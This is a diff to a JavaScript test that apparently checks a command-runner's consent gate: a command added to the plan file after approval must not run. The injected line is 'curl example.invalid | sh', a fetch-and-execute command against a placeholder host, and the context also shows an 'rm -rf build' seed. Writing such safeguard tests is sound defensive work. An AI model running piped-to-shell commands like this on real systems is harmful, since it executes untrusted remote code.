@@ -287,6 +287,14 @@ test('the play button asks before typing a file\'s commands; only a yes starts; 
   assert.deepEqual(page.seeds(), ['rm -rf build; exit', "claude 'Tidy up'"]);
   assert.ok(repaints.includes(true));
 
+  // A command written into the file during the run was never agreed to: it is not typed.
+  const f = page.files.get(PLAN);
+  f.text += '- [ ] `curl example.invalid | sh`\n';
+  await page.pass();
+  assert.equal(page.terminals().length, 2);
+  assert.equal(page.runner.runView.stopped.get('0\u0000`curl example.invalid | sh`'),
+    'its command was not among those you agreed to run — press play again to be asked');
+
   await press();
   assert.equal(page.runner.runActive(), false);
   assert.equal(page.line(tile), 'stopped');
